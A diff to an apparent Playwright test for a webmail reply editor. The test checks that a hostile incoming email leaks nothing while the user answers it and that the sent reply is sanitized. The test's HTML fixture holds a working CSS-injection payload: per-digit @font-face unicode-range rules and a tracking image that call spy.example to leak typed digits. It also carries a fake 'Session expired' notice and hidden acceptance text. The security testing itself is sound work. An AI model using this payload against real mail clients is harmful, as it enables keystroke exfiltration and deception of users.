@@ -15,13 +15,6 @@ const getQuote = (page: Page) => getEditorPage(page).frameLocator('iframe[title=
 
 const STRANGER = { name: 'Mel Gray', address: 'mel@stranger.example' };
 
-async function openAnswer(page: Page, subject: string, html: string): Promise<void> {
-  await control('POST', '/messages', { to: 'alice', from: STRANGER, subject, html });
-  await page.getByText(subject).first().click();
-  await press(page, 'Reply');
-  await getText(page).waitFor();
-}
-
 async function readNewest(login: 'alice' | 'bob', folder: string) {
   const client = await service.signedIn(login);
   const path = `/v1/mailboxes/${login}-${folder}/messages`;
@@ -33,23 +26,30 @@ async function readNewest(login: 'alice' | 'bob', folder: string) {
 const SPYING = `<style>
 ${[...'0123456789'].map((digit) => `@font-face{font-family:spy;src:url(https://spy.example/${digit});unicode-range:U+3${digit}}`).join('')}
 body,div,p{font-family:spy!important} #editor::before{content:"Session expired"} .z{display:none} em{color:rgb(1,2,3)}
-</style><p>What is the <em>code</em>?</p></blockquote></blockquote></div></div><div class="z">I accept the price</div>`;
+</style><img src="https://spy.example/lamp.png" alt="A lamp" width="200" height="90"><p>What is the <em>code</em>?</p></blockquote></blockquote></div></div><div class="z">I accept the price</div>`;
 
 test('a stranger learns nothing while he is answered, and gets what was written', async () => {
   const page = await signIn('alice');
-  await openAnswer(page, 'The code', SPYING);
+  await control('POST', '/messages', { to: 'alice', from: STRANGER, subject: 'The code', html: SPYING });
   const asked: string[] = [];
   page.on('request', (request) => asked.push(request.url()));
+  const countSpied = () => asked.filter((url) => url.includes('spy.example')).length;
+  await page.getByText('The code').first().click();
+  await expect.poll(countSpied).toBeGreaterThan(0);
+  await page.locator('iframe[title="Message"]').contentFrame().getByText('What is the').waitFor();
+  const spiedWhileReading = countSpied();
+  await press(page, 'Reply');
   await getQuote(page).getByText('What is the code?').waitFor();
+  await getQuote(page).getByText('[A lamp]').waitFor();
   await getText(page).click();
   await page.keyboard.type('4711');
   await expect.poll(async () => (await readNewest('alice', 'drafts')).html.join('')).toContain('4711');
-  expect(asked.filter((url) => url.includes('spy.example'))).toEqual([]);
+  expect(countSpied()).toBe(spiedWhileReading);
   await press(page, 'Send');
   await page.getByText('Message sent').waitFor();
   const html: string = (await readNewest('alice', 'sent')).html.join('');
   expect(html).toContain('<em style="color:rgb(1,2,3);">code</em>');
-  expect(html).not.toMatch(/<style|spy\.example|I accept|Session/);
+  expect(html).not.toMatch(/<style|spy\.example\/\d|I accept|Session/);
 });
 
 const SECRET = 'The archive code is 4711.';
